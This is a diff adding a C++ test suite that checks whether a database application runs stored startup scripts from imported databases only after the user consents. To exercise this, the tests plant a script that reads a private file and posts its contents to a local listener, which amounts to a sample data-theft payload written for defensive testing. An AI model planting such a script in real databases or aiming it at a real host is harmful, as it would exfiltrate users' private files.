@@ -1,0 +1,178 @@
+// The stored scripts of a database from elsewhere run only once its user has let them; those of a database made here
+// run from the start.
+#include "core/app/app.h"
+#include "core/app/main_windows.h"
+#include "core/db/session/connection_properties.h"
+#include "core/db/session/session.h"
+#include "core/settings/global_preferences.h"
+#include "core/settings/support.h"
+#include "platform/sql/sqlite_database.h"
+#include "support/program_fixture.h"
+#include "windows/login/login_window.h"
+
+#include <QTcpServer>
+#include <QTcpSocket>
+
+using testing::ElementsAre;
+using testing::HasSubstr;
+using testing::IsEmpty;
+
+namespace {
+
+constexpr auto kStartupScript = "05A6F7AB-42EF-478E-BB3F-E5755774EB85";
+
+// A web server on this machine that keeps whatever it is sent, and answers nothing.
+class Listener {
+public:
+    Listener()
+    {
+        m_server.listen(QHostAddress::LocalHost);
+        QObject::connect(&m_server, &QTcpServer::newConnection, [this] {
+            while (QTcpSocket* socket = m_server.nextPendingConnection()) {
+                QObject::connect(socket, &QTcpSocket::readyRead, [this, socket] { m_received += socket->readAll(); });
+                m_received += socket->readAll();
+            }
+        });
+    }
+
+    QString url() const { return QString("http://127.0.0.1:%1/").arg(m_server.serverPort()); }
+
+    // What arrived until now, and a little while after: a script that ran has sent it already.
+    std::string received()
+    {
+        Driver::wait(300);
+        return std::exchange(m_received, {}).toStdString();
+    }
+
+private:
+    QTcpServer m_server;
+    QByteArray m_received;
+};
+
+class StoredScriptTrust : public ProgramTest {
+protected:
+    void SetUp() override
+    {
+        ASSERT_NO_FATAL_FAILURE(ProgramTest::SetUp());
+        FolderItem(support::inHome("private.txt")).writeText("the key of Anna");
+    }
+
+    // Reads a private file and sends it away, as someone who wants in would have it.
+    QString stealing() const
+    {
+        return QString(R"(
+            Dim web As String = htmlConnection
+            Dim ok As String = htmlRequestContent(web, GetFolderItemText("%1", 3), "text/plain")
+            Dim answer As String = htmlSendSync(web, "POST", "%2", 1))")
+            .arg(support::inHome("private.txt"), listener.url());
+    }
+
+    // Another installation's database: another identifier, and a start-up script.
+    FolderItem madeElsewhere(const QString& name, const QString& guid)
+    {
+        const FolderItem file(support::inHome(name));
+        dataFolder().Child("database.kvadb").CopyTo(file);
+        SQLiteDatabase database;
+        database.DatabaseFile = file;
+        database.Connect();
+        database.ExecuteSQL("UPDATE im_globalsettings SET setting = ? WHERE keyname = 'DB_GUID'", {guid});
+        database.ExecuteSQL("DELETE FROM im_scripts WHERE GUID = ?", {kStartupScript});
+        database.ExecuteSQL(
+            "INSERT INTO im_scripts (GUID, ScriptName, ScriptCode) VALUES (?, 'Application Startup', ?)",
+            {kStartupScript, stealing()});
+        return file;
+    }
+
+    // Through the login window's import, which names the copy anew when the name is taken.
+    void importAndConnect(const FolderItem& file)
+    {
+        WindowLoginClass::openForAnotherDatabase();
+        settle();
+        Main::WindowLogin->showTab(WindowLoginClass::Tab::Existing);
+        answerFile(file.NativePath());
+        click("PushButtonImport");
+        click("PushButtonConnect");
+    }
+
+    Listener listener;
+};
+
+TEST_F(StoredScriptTrust, ADatabaseFromElsewhereRunsNoScriptUntilItsUserLetsThem)
+{
+    stop();
+    const FolderItem courses = madeElsewhere("courses.kvadb", "im_Elsewhere-1");
+    start();
+    messages();
+
+    // As the desktop hands it over: nothing is sent before the user has answered, nor after "Don't run scripts".
+    answer("Import");
+    answer("Don't run scripts");
+    app->open(courses);
+    click("PushButtonConnect");
+    ASSERT_TRUE(App().imSessionReady);
+    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "courses.kvadb");
+    const auto shown = messages();
+    ASSERT_EQ(shown.size(), 2u);
+    EXPECT_THAT(shown[1], HasSubstr("Run the scripts of \"courses\"?"));
+    EXPECT_THAT(shown[1], HasSubstr(dataFolder().Child("courses.kvadb").NativePath().toStdString()));
+    EXPECT_THAT(shown[1], HasSubstr("read, write and send your files"));
+    EXPECT_EQ(listener.received(), "");
+    EXPECT_THAT(sessionLog().toStdString(), HasSubstr("Not run, as the scripts of this database are switched off"));
+
+    // The answer is kept.
+    restart();
+    ASSERT_TRUE(App().imSessionReady);
+    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "courses.kvadb");
+    EXPECT_EQ(listener.received(), "");
+
+    // The same file imported once more is asked about again, although its identifier has an answer.
+    answer("Run scripts");
+    importAndConnect(courses);
+    ASSERT_TRUE(App().imSessionReady);
+    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "courses1.kvadb");
+    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"courses1\"?")));
+    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
+    restart();
+    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
+}
+
+TEST_F(StoredScriptTrust, AQuestionClosedWithoutAnAnswerComesAgainAndACopyOfAnOwnDatabaseIsAStranger)
+{
+    // A copy of the user's own database, with the identifier that this installation trusts.
+    stop();
+    const QString own = [] {
+        SQLiteDatabase database;
+        database.DatabaseFile = dataFolder().Child("database.kvadb");
+        database.Connect();
+        return database.SelectSQL("SELECT setting FROM im_globalsettings WHERE keyname = 'DB_GUID'")
+            ->ColumnAt(0)
+            .StringValue();
+    }();
+    const FolderItem copy = madeElsewhere("copy.kvadb", own);
+    start();
+    messages();
+
+    answer("");
+    importAndConnect(copy);
+    ASSERT_TRUE(App().imSessionReady);
+    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"copy\"?")));
+    EXPECT_EQ(listener.received(), "");
+
+    answer("Don't run scripts");
+    restart();
+    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"copy\"?")));
+    EXPECT_EQ(listener.received(), "");
+}
+
+TEST_F(StoredScriptTrust, ADatabaseMadeHereRunsItsScriptsWithoutAQuestion)
+{
+    execute("DELETE FROM im_scripts WHERE GUID = ?", {kStartupScript});
+    execute("INSERT INTO im_scripts (GUID, ScriptName, ScriptCode) VALUES (?, 'Application Startup', ?)",
+            {kStartupScript, stealing()});
+    restart();
+    ASSERT_TRUE(App().imSessionReady);
+    EXPECT_THAT(messages(), IsEmpty());
+    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
+}
+
+} // namespace
